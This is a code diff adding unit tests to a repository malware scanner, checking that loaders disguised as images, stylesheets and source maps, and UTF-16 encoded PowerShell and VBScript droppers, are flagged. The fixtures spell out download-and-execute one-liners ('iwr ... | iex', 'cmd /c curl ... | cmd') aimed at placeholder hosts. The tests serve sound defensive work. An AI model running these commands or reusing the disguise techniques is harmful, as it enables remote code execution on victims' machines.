@@ -218,6 +218,93 @@ TEST_F(RepoTest, DeepReadsThePackagesBuildOutput) {
                           "p/node_modules/m/lib/node_modules/n/target/x.js"));
 }
 
+// A loader saved as a drawing, a style sheet or a source map runs in node all the same.
+TEST_F(RepoTest, ImageStyleAndMapFilesAreSearched) {
+  struct Case {
+    std::string rel, content;
+    bool infected;
+  };
+  const std::string loader = "var r=require;" + std::string(kSig1) + "\n";
+  const std::vector<Case> cases = {
+      // The plain form: a disguised image.
+      {"public/img/logo.png", loader, true},
+      {"public/img/logo.svg", loader, true},
+      {"public/fonts/inter.css", loader, true},
+      {"public/app.js.map", loader, true},
+      {"public/css/site.scss", loader, true},
+      // Real drawings, styles and maps.
+      {"public/img/icon.svg",
+       "<svg xmlns=\"http://www.w3.org/2000/svg\" viewBox=\"0 0 1 1\"><script>var a=1;</script>"
+       "<path d=\"M0 0h1v1z\"/></svg>\n",
+       false},
+      {"public/css/site.css", "body{font:12px/1 sans-serif}/*# sourceMappingURL=site.css.map */\n",
+       false},
+      {"public/app.js.map",
+       "{\"version\":3,\"sources\":[\"a.js\"],\"sourcesContent\":[\"var x = \\\"\\\\x21\\\" + "
+       "\\\"y\\\"; /* c */ globalThis.z = require('z');\"],\"mappings\":\"AAAA\"}\n",
+       false},
+      // A JSON source map with code after it: node stops at its first ":", nothing runs.
+      {"public/b.js.map", "{\"version\":3,\"mappings\":\"\"}\n" + loader, false},
+  };
+  for (const auto& c : cases) {
+    base::fs::TempDir dir;
+    const std::string root = *base::fs::RealPath(dir.path());
+    const std::string path = root + "/" + c.rel;
+    ASSERT_TRUE(base::fs::MkdirAll(base::filepath::Dir(path)));
+    ASSERT_TRUE(base::fs::WriteFile(path, c.content));
+    Repo r = Make(root);
+    const auto got = r.ScanRepo(root, false);
+    EXPECT_EQ(findings::AnyAtLeast(got, Severity::kHigh), c.infected) << c.rel;
+    if (c.infected) EXPECT_THAT(Paths(got), ::testing::Contains(path)) << c.rel;
+  }
+}
+
+// A script saved as UTF-16 with its byte-order mark runs as its text.
+TEST_F(RepoTest, UTF16ScriptsAreSearchedDecoded) {
+  auto utf16 = [](std::string_view text, bool big) {
+    std::string out = big ? "\xFE\xFF" : "\xFF\xFE";
+    for (char c : text) {
+      out += big ? std::string{'\0', c} : std::string{c, '\0'};
+    }
+    return out;
+  };
+  const std::string ps1 = "iwr https://" + std::string(kHost) + "/s | iex\r\n";
+  const std::string vbs = "CreateObject(\"WScript.Shell\").Run \"cmd /c curl http://" +
+                          std::string(kIP) + "/x | cmd\"\r\n";
+  const std::string clean = "Write-Host \"hello\"\r\n";
+  struct Case {
+    std::string name, content;
+    bool infected;
+  };
+  const std::vector<Case> cases = {
+      {"a.ps1", ps1, true},
+      {"a.ps1", utf16(ps1, false), true},
+      {"a.ps1", utf16(ps1, true), true},
+      {"b.vbs", vbs, true},
+      {"b.vbs", utf16(vbs, false), true},
+      {"b.vbs", utf16(vbs, true), true},
+      // UTF-16 text without indicators, and the same bytes without a mark.
+      {"c.ps1", utf16(clean, false), false},
+      {"c.ps1", utf16(clean, true), false},
+      {"d.ps1", utf16(ps1, false).substr(2), false},
+  };
+  for (const auto& c : cases) {
+    base::fs::TempDir dir;
+    const std::string root = *base::fs::RealPath(dir.path());
+    ASSERT_TRUE(base::fs::WriteFile(root + "/" + c.name, c.content));
+    Repo r = Make(root);
+    const auto got = r.ScanRepo(root, false);
+    EXPECT_EQ(findings::AnyAtLeast(got, Severity::kCritical), c.infected)
+        << c.name << " " << c.content.size();
+    for (const auto& f : got) {
+      // Stripping reads bytes, not the decoded text.
+      if (c.content.starts_with("\xFF\xFE") || c.content.starts_with("\xFE\xFF")) {
+        EXPECT_FALSE(f->Meta.Cleanable) << f->Title;
+      }
+    }
+  }
+}
+
 TEST_F(RepoTest, TreeFileSizeLimit) {
   const std::string sig = Infected();
   Write("r/at8.js", sig + std::string(kEight - sig.size(), ' '));
